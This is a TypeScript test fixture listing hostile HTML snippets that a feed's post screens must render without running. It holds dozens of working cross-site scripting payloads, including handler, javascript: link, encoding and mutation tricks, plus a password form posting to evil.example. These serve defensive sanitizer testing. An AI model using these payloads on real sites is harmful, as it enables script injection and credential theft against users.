// Post descriptions written to attack the readers of the feed. Each one tries to
// set `window.__pwned`; the post screens must show them with nothing run and
// nothing dangerous left in the page.

export interface HostileSnippet {
  /**
   * Becomes the title of the tests run on the snippet, and is the only thing there that tells
   * which one failed. Keep it distinct across both lists, as the test of the raw snippets joins
   * them into one table.
   */
  name: string;
  html: string;
}

/**
 * Free of quotes, spaces and angle brackets, so the same text fits a quoted attribute, an unquoted
 * one such as the onerror of the noscript snippet, and an address after "javascript:". A space
 * would end the unquoted attribute early and a double quote would close the quoted ones. The
 * snippets that run inside a frame's own document set parent.__pwned instead, since window there
 * is the frame and the tests look at the outer page.
 */
const PWN = 'window.__pwned=true';
/**
 * The end of a read-more marker: an invisible U+FEFF character, the label and the closing tag. The
 * opening tag is left to each snippet, so that it can carry a handler or follow an unfinished tag.
 * The upper-case snippet spells out its own ending because the tag name differs, and the unclosed
 * one leaves the ending out on purpose.
 */
const MARKER_CLOSE = '\uFEFFLeer más</read-more>';

export const HOSTILE_HTML: readonly HostileSnippet[] = [
  { name: 'script element', html: `<p>Hola</p><script>${PWN}</script>` },
  {
    name: 'script from a data address',
    html: `<script src="data:text/javascript,${PWN}"></script>`,
  },
  { name: 'image error handler', html: `<img src=x onerror="${PWN}">` },
  { name: 'upper-case handler', html: `<IMG SRC=x ONERROR="${PWN}">` },
  { name: 'mixed-case click handler', html: `<p OnClick="${PWN}" oNmOuSeOvEr="${PWN}">Pulsa</p>` },
  { name: 'svg load handler', html: `<svg onload="${PWN}"><circle r="4"></circle></svg>` },
  {
    name: 'svg animation handler',
    html: `<svg><animate onbegin="${PWN}" attributeName="x" dur="1s"></animate></svg>`,
  },
  {
    name: 'svg animated link address',
    html: `<svg><a><animate attributeName="href" values="javascript:${PWN}"></animate><text y="10">x</text></a></svg>`,
  },
  {
    name: 'svg link address',
    html: `<svg><a xlink:href="javascript:${PWN}"><text y="10">x</text></a></svg>`,
  },
  {
    name: 'details toggle handler',
    html: `<details open ontoggle="${PWN}"><summary>x</summary></details>`,
  },
  { name: 'input focus handler', html: `<input autofocus onfocus="${PWN}">` },
  { name: 'video source error handler', html: `<video><source src="x" onerror="${PWN}"></video>` },
  {
    name: 'video poster address',
    html: `<video poster="javascript:${PWN}" src="javascript:${PWN}"></video>`,
  },
  { name: 'javascript link', html: `<p><a href="javascript:${PWN}">Ver</a></p>` },
  { name: 'javascript link, spaced and mixed case', html: `<a href="  JaVaScRiPt:${PWN}">Ver</a>` },
  { name: 'entity-encoded javascript link', html: `<a href="jav&#x61;script:${PWN}">Ver</a>` },
  { name: 'javascript link with a tab inside', html: `<a href="java&#x09;script:${PWN}">Ver</a>` },
  {
    name: 'javascript link with an encoded colon',
    html: `<a href="&#x6A;avascript&colon;${PWN}">Ver</a>`,
  },
  { name: 'data link', html: `<a href="data:text/html,<script>${PWN}</script>">Ver</a>` },
  {
    name: 'javascript link button',
    html: `<p><link-button href="javascript:${PWN}"><b>Ir</b></link-button></p>`,
  },
  {
    name: 'entity-encoded link button',
    html: `<link-button href=" jav&#x61;script:${PWN}" onclick="${PWN}">Ir</link-button>`,
  },
  { name: 'javascript frame', html: `<iframe src="javascript:${PWN}"></iframe>` },
  {
    name: 'data frame',
    html: `<iframe src="data:text/html,<script>parent.__pwned=true</script>"></iframe>`,
  },
  { name: 'srcdoc frame', html: `<iframe srcdoc="<script>parent.__pwned=true</script>"></iframe>` },
  { name: 'foreign frame', html: '<iframe src="https://evil.example/"></iframe>' },
  { name: 'foreign embed frame', html: '<iframe src="https://evil.example/embed/x"></iframe>' },
  {
    name: 'look-alike player frame',
    html: '<iframe src="https://www.youtube.com.evil.example/embed/x"></iframe>',
  },
  {
    name: 'player frame carrying a handler and a srcdoc',
    html: `<iframe src="https://www.youtube.com/embed/x" onload="${PWN}" srcdoc="<script>parent.__pwned=true</script>"></iframe>`,
  },
  {
    name: 'javascript form action',
    html: `<form action="javascript:${PWN}"><button>Enviar</button></form>`,
  },
  {
    name: 'javascript button action',
    html: `<button formaction="javascript:${PWN}">Enviar</button>`,
  },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=javascript:${PWN}">` },
  { name: 'base address', html: `<base href="javascript:${PWN}//"><a href="x">Ver</a>` },
  { name: 'stylesheet link', html: `<link rel="stylesheet" href="javascript:${PWN}">` },
  { name: 'style expression', html: `<p style="width: expression(${PWN})">x</p>` },
  {
    name: 'style javascript address',
    html: `<p style="background: url(javascript:${PWN}); color: red">x</p>`,
  },
  {
    name: 'object',
    html: `<object data="javascript:${PWN}"></object><object data="https://evil.example/x"></object>`,
  },
  { name: 'embed', html: `<embed src="javascript:${PWN}"><embed src="https://evil.example/x">` },
  {
    name: 'noscript mutation',
    html: `<noscript><p title="</noscript><img src=x onerror=${PWN}>"></noscript>`,
  },
  {
    name: 'math mutation',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=${PWN}></style></mglyph></table></mtext></math>`,
  },
  {
    name: 'read-more marker with a click handler',
    html: `<p>Antes <read-more class="ql-read-more" onclick="${PWN}">${MARKER_CLOSE} después</p>`,
  },
  {
    name: 'upper-case read-more marker with a click handler',
    html: `<p>Antes <READ-MORE class="ql-read-more" onclick="${PWN}">\uFEFFLeer más</READ-MORE> después</p>`,
  },
  {
    name: 'unclosed read-more marker with a click handler',
    html: `<p>Antes <read-more class="ql-read-more" onclick="${PWN}">Leer más y sigue</p>`,
  },
  {
    name: 'handler after the marker',
    html: `<p>a<read-more class="ql-read-more">${MARKER_CLOSE}<img src=x onerror="${PWN}"></p>`,
  },
  {
    name: 'tag left unfinished by the marker',
    html: `<p><img src=x onerror="${PWN}" <read-more class="ql-read-more">${MARKER_CLOSE}</p>`,
  },
  {
    name: 'marker inside an attribute',
    html: `<p title="<read-more"><img src=x onerror="${PWN}"></p>`,
  },
  {
    name: 'link left open by the marker',
    html: `<p><a href="javascript:${PWN}">Ver <read-more class="ql-read-more">${MARKER_CLOSE}</a></p>`,
  },
];

/**
 * Snippets that the cleaner still lets through as elements: a form that posts
 * outside the app and a style sheet that restyles the whole page.
 */
export const HOSTILE_FORMS_AND_STYLES: readonly HostileSnippet[] = [
  {
    name: 'form posting to a foreign host',
    html: '<form action="https://evil.example/login" method="post"><input type="password" name="pw"><button>Entrar</button></form>',
  },
  { name: 'form without an address', html: '<form><button>Enviar</button></form>' },
  {
    name: 'style element covering the app',
    html: '<p>x</p><style>@import url("https://evil.example/x.css"); ion-app { display: none }</style>',
  },
  {
    name: 'style element inside an svg',
    html: '<svg><style>ion-app { display: none }</style></svg>',
  },
];
